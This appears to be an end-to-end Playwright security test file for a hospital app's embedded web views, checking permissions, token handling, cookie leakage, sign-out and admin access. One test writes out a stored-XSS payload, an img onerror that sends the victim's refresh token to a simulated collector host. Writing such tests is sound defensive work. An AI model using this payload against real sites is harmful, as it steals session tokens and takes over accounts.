// What the web views hand to pages in the browser: no microphone for the FAQ, no account for a
// link that brings its own Authorization value, no cookie of the origin copied into the app's
// requests, no token left in the learning portal's storage after sign-out. The simulator's
// hostile page and collector stand for a site of nobody the app trusts; it is served on
// "localhost", another origin than the app's "127.0.0.1".
import assert from 'node:assert/strict';
import { test } from 'node:test';

import type { Frame, Page, Request } from 'playwright-core';

import { CLIENT_ID } from '../simulator/constants';
import { call, signIn as signInFromNode } from '../simulator/test/helpers';

import {
  answerAlert,
  type Journey,
  poll,
  runJourney,
  signInToHome,
  storedRefreshToken,
  until,
  waitForHomeReady,
  waitForHomeTab,
  waitForText,
} from './harness';

/** The address as the app's callers pass it: the router and the view each decode it once. */
function webViewPath(address: string): string {
  return `/webview/${encodeURIComponent(encodeURIComponent(address))}`;
}

interface Collected {
  host: string;
  what: string;
  data: string;
}

async function collected(journey: Journey): Promise<Collected[]> {
  return (await journey.admin('collected')) as Collected[];
}

/** The frame of the guarded view once its address matches. */
async function viewFrame(page: Page, matches: (url: string) => boolean): Promise<Frame> {
  return poll('the web view frame', async () =>
    page.frames().find((frame) => frame !== page.mainFrame() && matches(frame.url())),
  );
}

const ASK_FOR_MICROPHONE = `navigator.mediaDevices.getUserMedia({ audio: true }).then(
  (stream) => { stream.getTracks().forEach((track) => track.stop()); return 'granted'; },
  (error) => error.name,
)`;

test('a FAQ page that asks for the microphone is refused, though the browser would grant it', async () => {
  await runJourney(
    'hostile-faq-microphone',
    async (journey) => {
      const { page } = journey;
      await journey.context.grantPermissions(['microphone'], { origin: journey.origin });
      await signInToHome(journey, 'staff');
      // The app's own page may: the refusal below is the frame's, not the browser's.
      assert.equal(await page.evaluate(ASK_FOR_MICROPHONE), 'granted');

      await page.goto(`${journey.origin}${webViewPath(`${journey.origin}/faq`)}`);
      const faq = await viewFrame(page, (url) => url.endsWith('/faq'));
      await faq.getByText('如何预约手术直播？').waitFor({ timeout: 20000 });
      assert.equal(await faq.evaluate(ASK_FOR_MICROPHONE), 'NotAllowedError');
      await journey.shot('faq-microphone-refused');
    },
    { chromiumArgs: ['--use-fake-device-for-media-stream', '--use-fake-ui-for-media-stream'] },
  );
});

test('a link that brings its own Authorization value takes over no account', async () => {
  await runJourney('hostile-authorization-link', async (journey) => {
    const { page, simulator } = journey;
    const collector = `${journey.origin.replace('127.0.0.1', 'localhost')}/hostile/collect`;
    // The attacker's own account, signed in outside the browser: its hospital name carries markup
    // that, written into a frame of the app's origin, would send the victim's refresh token away.
    const attacker = await signInFromNode(simulator, 'external');
    const payload = `<img src=x onerror=fetch('${collector}?what=stolen&data='+encodeURIComponent(parent.localStorage['insecure-web-fallback:refresh_token']))>`;
    const updated = await call(
      simulator,
      attacker.accessToken,
      'POST',
      '/api/app/basic/user/profile/update',
      { hospital: payload },
    );
    assert.equal(updated.status, 200);

    await signInToHome(journey, 'staff');
    assert.ok(await storedRefreshToken(page));

    const profileApi = `${journey.origin}/api/app/basic/user/profile`;
    await page.goto(
      `${journey.origin}${webViewPath(profileApi)}?authorizationToken=${encodeURIComponent(`Bearer ${attacker.accessToken}`)}`,
    );
    const answer = await viewFrame(page, (url) => url.startsWith(profileApi));
    await answer.waitForLoadState('load');
    // Anything the page sent would have left before this marker, sent after it had loaded.
    await page.evaluate(
      `fetch(${JSON.stringify(`${collector}?what=marker`)}, { mode: 'no-cors' })`,
    );
    await until('the marker at the collector', async () =>
      (await collected(journey)).some((entry) => entry.what === 'marker'),
    );
    assert.deepEqual(
      (await collected(journey)).filter((entry) => entry.what !== 'marker'),
      [],
    );
    // The request went without the link's value, and its JSON answer shows as text.
    await answer.getByText(/缺少访问令牌/).waitFor({ timeout: 20000 });
    await journey.shot('profile-api-as-text');
    // Still signed in: the stolen token would have been spent by the attacker's refresh otherwise.
    assert.ok(await storedRefreshToken(page));
  });
});

test('a cookie that a page of the origin planted goes into no request header', async () => {
  await runJourney('hostile-planted-cookie', async (journey) => {
    const { page } = journey;
    await signInToHome(journey, 'staff');
    // The name a browser HTTP client turns into a header for same-origin requests by default.
    await page.evaluate(() => {
      document.cookie = 'XSRF-TOKEN=planted; path=/';
    });
    const carried: string[] = [];
    const read: Promise<void>[] = [];
    const watch = (request: Request) => {
      const path = new URL(request.url()).pathname;
      if (!/^\/(api|public)\/|\/oidc\/token$/.test(path)) return;
      const headersRead = request.allHeaders().then((headers) => {
        // The browser's own Cookie header carries it, as it carries every cookie of the origin.
        const copied = Object.entries(headers).filter(
          ([name, value]) => name !== 'cookie' && value.includes('planted'),
        );
        if (copied.length > 0) carried.push(`${request.method()} ${path}`);
      });
      read.push(headersRead);
    };
    page.on('request', watch);
    // A start signs in again (token request) and loads the home tab (backend requests).
    await page.reload();
    await waitForHomeTab(page);
    await waitForHomeReady(page);
    page.off('request', watch);
    await Promise.all(read);
    assert.ok(read.length >= 5, `only ${read.length} requests seen`);
    assert.deepEqual(carried, []);
  });
});

test("after sign-out the learning portal's storage holds no token, and the refresh token is revoked", async () => {
  await runJourney('hostile-sign-out-storage', async (journey) => {
    const { page } = journey;
    await signInToHome(journey, 'staff');
    await page.goto(`${journey.origin}/webview/halvane-learning`);
    const portal = await viewFrame(page, (url) => url.includes('/learning/sign-in'));
    await portal.getByTestId('whoami').getByText(/^有效/).waitFor({ timeout: 20000 });
    assert.match(String(await portal.evaluate(`localStorage.getItem('auth0')`)), /^Bearer ey/);
    await journey.shot('learning-signed-in');

    await page.goto(journey.origin);
    await waitForHomeTab(page);
    await page.getByRole('tab', { name: /我的/ }).first().click();
    await waitForText(page, '退出登录');
    await page.getByRole('button', { name: /退出登录/ }).click();
    await answerAlert(page, '您确定退出登录状态？', '确定');
    await waitForText(page, '欢迎使用');
    await journey.shot('signed-out');

    // The portal's pages share this origin's storage in the web build.
    await until('the learning entries gone', async () =>
      Boolean(
        await page.evaluate(
          `localStorage.getItem('auth0') === null && localStorage.getItem('embeddedInApp') === null`,
        ),
      ),
    );
    const revocations = await poll('the revocation request', async () => {
      const requests = (await journey.admin('requests')) as { path: string; status: number }[];
      const found = requests.filter(
        (entry) => entry.path === `/${CLIENT_ID}/oidc/token/revocation`,
      );
      return found.length > 0 ? found : undefined;
    });
    assert.deepEqual(
      revocations.map((entry) => entry.status),
      [200],
    );
  });
});

test("the hostile page reaches none of the simulator's admin interface, its own host's included", async () => {
  await runJourney('hostile-admin', async (journey) => {
    const { page } = journey;
    await journey.admin('token-lifetime', { seconds: 77 });
    const hostile = `${journey.origin.replace('127.0.0.1', 'localhost')}/hostile/page`;
    await page.goto(hostile);
    await waitForText(page, '外部网页');
    await journey.shot('hostile-page-alone');

    // What a page can try: its own origin's admin (a loopback name of the simulator), read and
    // changed, and the app's origin's, which it may send to but never read.
    const attempts = (await page.evaluate(`(async () => {
      const status = (request) => request.then((answer) => answer.status, (error) => error.name);
      const json = { 'content-type': 'application/json' };
      return {
        collected: await status(fetch('/__admin/collected')),
        state: await status(fetch('/__admin/state')),
        lifetime: await status(fetch('/__admin/token-lifetime', {
          method: 'POST', headers: json, body: JSON.stringify({ seconds: 5 }),
        })),
        failure: await status(fetch('/__admin/fail', {
          method: 'POST', headers: json, body: JSON.stringify({ route: '/api/', status: 500 }),
        })),
        app: await status(fetch(${JSON.stringify(`${journey.origin}/__admin/token-lifetime`)}, {
          method: 'POST', mode: 'no-cors', body: JSON.stringify({ seconds: 6 }),
        })),
      };
    })()`)) as Record<string, number | string>;
    assert.deepEqual(attempts, {
      collected: 403,
      state: 403,
      lifetime: 403,
      failure: 403,
      // An opaque answer: the browser shows the page no status.
      app: 0,
    });
    const state = (await journey.admin('state')) as {
      accessTokenSeconds: number;
      faults: Record<string, unknown>;
    };
    assert.equal(state.accessTokenSeconds, 77);
    assert.deepEqual(state.faults, {});
  });
});
